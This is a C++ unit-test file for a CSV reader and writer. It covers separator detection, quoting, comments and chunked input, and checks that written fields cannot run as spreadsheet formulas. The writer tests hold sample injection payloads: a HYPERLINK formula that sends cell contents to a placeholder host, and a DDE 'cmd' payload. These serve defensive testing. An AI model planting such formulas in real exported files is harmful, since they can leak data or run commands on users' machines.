// The readings files' CSV reader: the separator found from the header, RFC 4180 quoting (the
// separator, doubled quotes and line breaks inside quotes), the byte order mark, comments and
// blank lines, CR LF, the line each record starts on, the two malformed cases, and the same
// records whatever the size of the blocks the source hands over; and the fields the tool writes
// itself, kept from running as formulas in a spreadsheet, reading back exactly.
#include <gtest/gtest.h>

#include <algorithm>
#include <string>
#include <string_view>
#include <vector>

#include "formats/csv_reader.hpp"
#include "tests/support/results.hpp"
#include "tests/support/string_chunks.hpp"
#include "tests/support/sweep.hpp"
#include "tools/batch/outputs.hpp"

namespace pizora::batch {
namespace {

struct Parsed {
  char separator = 0;
  std::vector<std::vector<std::string>> records;  // the header first
  std::vector<int> lines;
  std::vector<std::string> errors;  // "LINE: message"
};

Parsed parse(const std::string& text, std::size_t block = 1 << 20) {
  Parsed parsed;
  support::StringChunks source(text, block);
  CsvReader reader = makeCsvReader(source);
  CsvRecord record;
  if (!readHeader(reader, record).value_or(false)) {
    return parsed;
  }
  parsed.separator = reader.separator;
  for (;;) {
    parsed.records.emplace_back(record.fields.begin(),
                                record.fields.begin() + static_cast<long>(record.count));
    parsed.lines.push_back(record.line);
    for (;;) {
      const Result<bool> read = readRecord(reader, record);
      if (read) {
        if (!*read) {
          return parsed;
        }
        break;
      }
      EXPECT_EQ(read.error().file, "");
      parsed.errors.push_back(std::to_string(read.error().line) + ": " + read.error().message);
    }
  }
}

using Records = std::vector<std::vector<std::string>>;

struct SeparatorCase {
  const char* text;
  char separator;
  Records records;
};

TEST(CsvReader, FindsTheSeparatorFromTheHeader) {
  const SeparatorCase cases[] = {
      {"name,f1,fs\na;b,1,2\n", ',', {{"name", "f1", "fs"}, {"a;b", "1", "2"}}},
      {"name;f1;fs\na,b;1,5;2\n", ';', {{"name", "f1", "fs"}, {"a,b", "1,5", "2"}}},
      {"name\tf1\tfs\na b\t1\t2\n", '\t', {{"name", "f1", "fs"}, {"a b", "1", "2"}}},
      // A header title holding the other candidate keeps it.
      {"name;Rs, measured;fs\nx;1;2\n", ';', {{"name", "Rs, measured", "fs"}, {"x", "1", "2"}}},
      {"\"a;b\",c\n1,2\n", ',', {{"a;b", "c"}, {"1", "2"}}},
      {"fs\n1\n", ',', {{"fs"}, {"1"}}},
      // As many commas as semicolons: a title with a comma in a file of semicolons.
      {"name;note, free\nx;1, 2\n", ';', {{"name", "note, free"}, {"x", "1, 2"}}},
  };
  for (const SeparatorCase& c : cases) {
    const Parsed parsed = parse(c.text);
    EXPECT_EQ(parsed.separator, c.separator) << c.text;
    EXPECT_EQ(parsed.records, c.records) << c.text;
  }
}

// The one guess of a separator for readings files and level tables alike, by the counts of
// comma, semicolon and tab outside quotes.
TEST(CsvReader,
     TheSeparatorIsTheMostFrequentCandidateWithSemicolonsBeforeCommasAndCommasBeforeTabs) {
  struct Case {
    std::size_t commas, semicolons, tabs;
    char separator;
  };
  const Case cases[] = {
      {0, 0, 0, 0},   {1, 0, 0, ','},  {0, 1, 0, ';'}, {0, 0, 1, '\t'}, {3, 2, 2, ','},
      {2, 3, 0, ';'}, {2, 2, 0, ';'},  {2, 2, 2, ';'}, {2, 0, 2, ','},  {2, 0, 3, '\t'},
      {0, 2, 2, ';'}, {1, 2, 3, '\t'}, {3, 1, 2, ','},
  };
  for (const Case& c : cases) {
    EXPECT_EQ(guessSeparator(c.commas, c.semicolons, c.tabs), c.separator)
        << c.commas << " " << c.semicolons << " " << c.tabs;
  }
}

// A line already read, split as a record of the CSV reader: with its separator, or guessing it
// as a header's (0 where it holds no candidate), quoting and all.
TEST(CsvReader, ALineAlreadyReadIsSplitAsARecord) {
  CsvReader scratch;
  CsvRecord record;
  const auto fields = [&record] {
    return std::vector<std::string>(record.fields.begin(),
                                    record.fields.begin() + static_cast<long>(record.count));
  };
  EXPECT_EQ(splitCsvLine("\"Level, trace 1 (dBm)\";Frequency (Hz)", 0, scratch, record), ';');
  EXPECT_EQ(fields(), (std::vector<std::string>{"Level, trace 1 (dBm)", "Frequency (Hz)"}));
  EXPECT_EQ(splitCsvLine("1,5;-20,25;", ';', scratch, record), ';');
  EXPECT_EQ(fields(), (std::vector<std::string>{"1,5", "-20,25", ""}));
  EXPECT_EQ(splitCsvLine("Frequency (Hz)  Level (dBm)", 0, scratch, record), 0);
  EXPECT_EQ(fields(), (std::vector<std::string>{"Frequency (Hz)  Level (dBm)"}));
  EXPECT_EQ(support::failure(splitCsvLine("\"1\"x,2", ',', scratch, record)),
            "1: text after the closing quote of a field");
  EXPECT_EQ(support::failure(splitCsvLine("\"1,2", ',', scratch, record)),
            "1: a quoted field is not closed");
  EXPECT_EQ(splitCsvLine("3,4", ',', scratch, record), ',');  // a refusal leaves nothing behind
  EXPECT_EQ(fields(), (std::vector<std::string>{"3", "4"}));
}

TEST(CsvReader, QuotedFieldsFollowRfc4180) {
  const Parsed parsed = parse(
      "name,note,fs\r\n"
      "\"X1, lot 7\",\"said \"\"ok\"\"\",9000\r\n"
      "\"two\nlines\",\"\",9001\r\n"
      "plain \"inner\" quotes,,9002\r\n");
  const Records expected = {{"name", "note", "fs"},
                            {"X1, lot 7", "said \"ok\"", "9000"},
                            {"two\nlines", "", "9001"},
                            {"plain \"inner\" quotes", "", "9002"}};
  EXPECT_EQ(parsed.records, expected);
  // The record after the one with a line break in a field starts a line later.
  EXPECT_EQ(parsed.lines, (std::vector<int>{1, 2, 3, 5}));
  EXPECT_TRUE(parsed.errors.empty());
}

TEST(CsvReader, SkipsTheByteOrderMarkCommentsAndBlankLinesAndCountsTheirLines) {
  const Parsed parsed = parse(
      "\xEF\xBB\xBF# measured on the bench, 12 May\n"
      "\n"
      "name,fs\n"
      "# a comment between rows\n"
      "   \t \r\n"
      "A,1\n"
      "\n"
      "B,2");  // no line break at the end
  const Records expected = {{"name", "fs"}, {"A", "1"}, {"B", "2"}};
  EXPECT_EQ(parsed.records, expected);
  EXPECT_EQ(parsed.lines, (std::vector<int>{3, 6, 8}));
}

TEST(CsvReader, AHashInsideARecordIsText) {
  const Parsed parsed = parse("name,fs\n\"#1\",5\nA#2,6\n");
  const Records expected = {{"name", "fs"}, {"#1", "5"}, {"A#2", "6"}};
  EXPECT_EQ(parsed.records, expected);
}

TEST(CsvReader, EmptyFieldsAtEitherEndAreFields) {
  const Parsed parsed = parse("a,b,c\n,2,\n,,\n");
  const Records expected = {{"a", "b", "c"}, {"", "2", ""}, {"", "", ""}};
  EXPECT_EQ(parsed.records, expected);
}

TEST(CsvReader, MalformedQuotingIsAnErrorOnItsLineAndReadingGoesOn) {
  const Parsed parsed = parse(
      "name,fs\n"
      "\"A\"x,1\n"
      "B,2\n"
      "\"open,3\n");
  EXPECT_EQ(parsed.errors, (std::vector<std::string>{"2: text after the closing quote of a field",
                                                     "4: a quoted field is not closed"}));
  const Records expected = {{"name", "fs"}, {"B", "2"}};
  EXPECT_EQ(parsed.records, expected);
}

TEST(CsvReader, TheSameRecordsWhateverTheBlockSize) {
  std::string text = "\xEF\xBB\xBFname;note;fs\r\n# c\r\n";
  for (int i = 0; i < 200; ++i) {
    text += "\"X" + std::to_string(i) + ";\"\"q\"\"\nmore\";n" + std::to_string(i) + ";900" +
            std::to_string(i % 10) + ",5\r\n";
    if (i % 17 == 0) {
      text += "\r\n#skipped\r\n";
    }
  }
  const Parsed whole = parse(text);
  ASSERT_EQ(whole.records.size(), 201u);
  EXPECT_EQ(whole.records[1], (std::vector<std::string>{"X0;\"q\"\nmore", "n0", "9000,5"}));
  for (const std::size_t block : {1u, 2u, 3u, 7u, 64u}) {
    const Parsed pieces = parse(text, block);
    EXPECT_EQ(pieces.records, whole.records) << block;
    EXPECT_EQ(pieces.lines, whole.lines) << block;
  }
}

TEST(CsvReader, AnUnquotedFieldEndsAtItsSeparatorOrALineBreak) {
  struct Case {
    std::string_view text;
    char separator;
    std::size_t length;
  };
  const Case cases[] = {
      {"", ',', 0},
      {"9000.5", ',', 6},
      {",", ',', 0},
      {"a;b,c", ',', 3},
      {"a;b,c", ';', 1},
      {"a\tb", '\t', 1},
      {"12345678,", ',', 8},  // just past a word of eight
      {"1234567,", ',', 7},
      {"123456789012345\n", ',', 15},
      {"1234567890123456\r\n", ',', 17},  // the CR is the field's, cut off by the record
      {"\"quoted\" text,", ',', 13},
      {"a\x80\xff\x01"
       "b,c",
       ',', 5},  // bytes above 127 and below the separator
      {"no end at all, long", ';', 19},
      // The header, before the separator is known: any candidate ends a field.
      {"name;f1,fs", 0, 4},
      {"name\tf1", 0, 4},
      {"name,f1", 0, 4},
      {"name f1\n", 0, 7},
  };
  for (const Case& c : cases) {
    EXPECT_EQ(unquotedFieldLength(c.text, c.separator), c.length) << c.text;
  }
  // Against a search a byte at a time, for the enders at every place of a field of any length
  // up to a few words, among bytes that look like them.
  const std::string_view bytes = ",;\t\n\r\"a\x0b\x2d\x8c\xac";
  support::SeededRandom random(0x4f1bbcdcbfa53e0aULL);
  for (int i = 0; i < 20000; ++i) {
    std::string text(random.below(40), 'x');
    for (char& c : text) {
      c = random.chance(20) ? bytes[random.below(bytes.size())]
                            : static_cast<char>(random.below(256));
    }
    for (const char separator : {',', ';', '\t', '\0'}) {
      const std::size_t expected = static_cast<std::size_t>(
          std::find_if(text.begin(), text.end(),
                       [&](char c) {
                         return c == '\n' || (separator != 0 ? c == separator
                                                             : c == ',' || c == ';' || c == '\t');
                       }) -
          text.begin());
      ASSERT_EQ(unquotedFieldLength(text, separator), expected) << text;
    }
  }
}

TEST(CsvReader, AnEmptySourceHasNoHeader) {
  for (const char* text : {"", "\xEF\xBB\xBF", "# only a comment\n\n"}) {
    support::StringChunks source(text, 16);
    CsvReader reader = makeCsvReader(source);
    CsvRecord record;
    EXPECT_EQ(readHeader(reader, record), false) << text;
  }
}

// A source that fails: its reason, about the whole source, in place of the record it cut short,
// and nothing after it.
TEST(CsvReader, ASourceThatFailsGivesItsReasonAndEnds) {
  struct Failing final : ChunkSource {
    std::string text;
    bool given = false;
    Result<std::size_t> read(char* data, std::size_t size) override {
      if (given) {
        return readFailure("Device I/O error");
      }
      given = true;
      const std::size_t count = std::min(size, text.size());
      std::copy_n(text.data(), count, data);
      return count;
    }
  };
  Failing source;
  source.given = true;
  CsvReader reader = makeCsvReader(source);
  CsvRecord record;
  EXPECT_EQ(support::failure(readHeader(reader, record)), "0: cannot be read: Device I/O error");
  Failing late;
  late.text = "name,fs\nA,1\nB,2";
  CsvReader lateReader = makeCsvReader(late);
  ASSERT_EQ(readHeader(lateReader, record), true);
  ASSERT_EQ(readRecord(lateReader, record), true);
  EXPECT_EQ(std::vector<std::string>(record.fields.begin(), record.fields.begin() + 2),
            (std::vector<std::string>{"A", "1"}));
  EXPECT_EQ(support::failure(readRecord(lateReader, record)),
            "0: cannot be read: Device I/O error");
  EXPECT_EQ(readRecord(lateReader, record), false);
}

// A source's bytes gathered a block at a time: up to the first block that reaches what is enough,
// or all of them; a source that fails gives its reason.
TEST(ChunkSources, BlocksAreGatheredUntilThereAreEnoughOrTheSourceEnds) {
  struct Case {
    std::size_t sourceBlock;  // the most the source gives at a time
    std::size_t enough;
    std::size_t blockSize;
    std::string gathered;
  };
  const std::string text = "0123456789abcdefghij";
  const Case cases[] = {
      {100, std::string::npos, 4, text}, {100, 5, 4, "01234567"}, {3, 5, 4, "012345"},
      {100, 8, 4, "01234567"},           {100, 0, 4, ""},         {100, 19, 16, text},
      {7, std::string::npos, 16, text},
  };
  for (const Case& c : cases) {
    support::StringChunks source(text, c.sourceBlock);
    std::string gathered;
    ASSERT_TRUE(appendBlocks(source, gathered, c.enough, c.blockSize));
    EXPECT_EQ(gathered, c.gathered) << c.sourceBlock << " " << c.enough << " " << c.blockSize;
  }
  support::StringChunks source("xy");
  std::string held = "start ";
  ASSERT_TRUE(appendBlocks(source, held, std::string::npos, 1));
  EXPECT_EQ(held, "start xy");
  struct Failing final : ChunkSource {
    Result<std::size_t> read(char*, std::size_t) override {
      return readFailure("Input/output error");
    }
  } failing;
  EXPECT_EQ(support::failure(appendBlocks(failing, held, std::string::npos, 4)),
            "0: cannot be read: Input/output error");
}

struct WrittenCase {
  std::string field;
  std::string written;
};

// Fields a spreadsheet would run as a formula (OWASP's list of leading characters), fields that
// merely look like one, numbers, and apostrophes of the field's own.
const std::vector<WrittenCase> kWrittenFields{
    {"=HYPERLINK(\"http://x.example/?\"&A1,\"ok\")",
     "\"'=HYPERLINK(\"\"http://x.example/?\"\"&A1,\"\"ok\"\")\""},
    {"=1+1", "'=1+1"},
    {"+1+1", "'+1+1"},
    {"-2+3+cmd|' /C calc'!A0", "'-2+3+cmd|' /C calc'!A0"},
    {"@SUM(A1:A9)", "'@SUM(A1:A9)"},
    {"\t=1", "\"'\t=1\""},  // a tab or semicolon is quoted, as a comma is
    {"a;b", "\"a;b\""},
    {"\r=1", "\"'\r=1\""},
    {"-", "'-"},
    {"--5", "'--5"},
    {"-1,5", "\"'-1,5\""},  // a decimal comma: text in a file of commas
    {"-inf", "'-inf"},
    {"'", "''"},
    {"''", "'''"},
    {"'quoted", "''quoted"},
    {"'=1", "''=1"},
    {"-12.5", "-12.5"},  // numbers stay as they are
    {"+3", "+3"},
    {"-1e-5", "-1e-5"},
    {"-.5", "-.5"},
    {"9000", "9000"},
    {"", ""},
    {"a=b", "a=b"},
    {" =1", " =1"},
    {"X1, lot 7", "\"X1, lot 7\""},
};

TEST(CsvWriter, AFieldThatWouldRunAsAFormulaGetsOneApostrophe) {
  for (const WrittenCase& c : kWrittenFields) {
    std::string out;
    appendCsvField(out, c.field);
    EXPECT_EQ(out, c.written) << testing::PrintToString(c.field);
  }
}

TEST(CsvWriter, EveryFieldWrittenReadsBackExactly) {
  // A header of plain titles, then two records of every field.
  std::string text;
  std::vector<std::string> titles;
  std::vector<std::string> fields;
  for (std::size_t i = 0; i < kWrittenFields.size(); ++i) {
    titles.push_back("t" + std::to_string(i));
    fields.push_back(kWrittenFields[i].field);
  }
  for (const std::vector<std::string>* record : {&titles, &fields, &fields}) {
    for (std::size_t i = 0; i < record->size(); ++i) {
      text += i == 0 ? "" : ",";
      appendCsvField(text, (*record)[i]);
    }
    text += "\r\n";
  }
  for (const std::size_t block : {1u, 2u, 5u, 1u << 20}) {
    EXPECT_EQ(parse(text, block).records, (Records{titles, fields, fields})) << block;
  }
  // The fields as titles: the header is split on every candidate separator before it is joined
  // again, and a title holding the others reads back too.
  std::string header;
  std::vector<std::string> nastyTitles;
  for (std::size_t i = 0; i < fields.size(); ++i) {
    nastyTitles.push_back(fields[i] + (i % 2 == 0 ? ";x" : "\tx"));
    header += i == 0 ? "" : ",";
    appendCsvField(header, nastyTitles.back());
  }
  EXPECT_EQ(parse(header + "\r\n").records, (Records{nastyTitles}));
}

TEST(CsvReader, DropsOneApostropheOnlyBeforeAFormulasFirstCharacter) {
  const Parsed parsed = parse(
      "'=t,'x\n"
      "'=a,'+1,'-1,'@b,'\t1,\"'\r1\",'','''',\"'-1\"\n"
      "'a,',' 1,x'=a,'1\n");
  const Records expected = {{"=t", "'x"},
                            {"=a", "+1", "-1", "@b", "\t1", "\r1", "'", "'''", "-1"},
                            {"'a", "'", "' 1", "x'=a", "'1"}};
  EXPECT_EQ(parsed.records, expected);
}

}  // namespace
}  // namespace pizora::batch
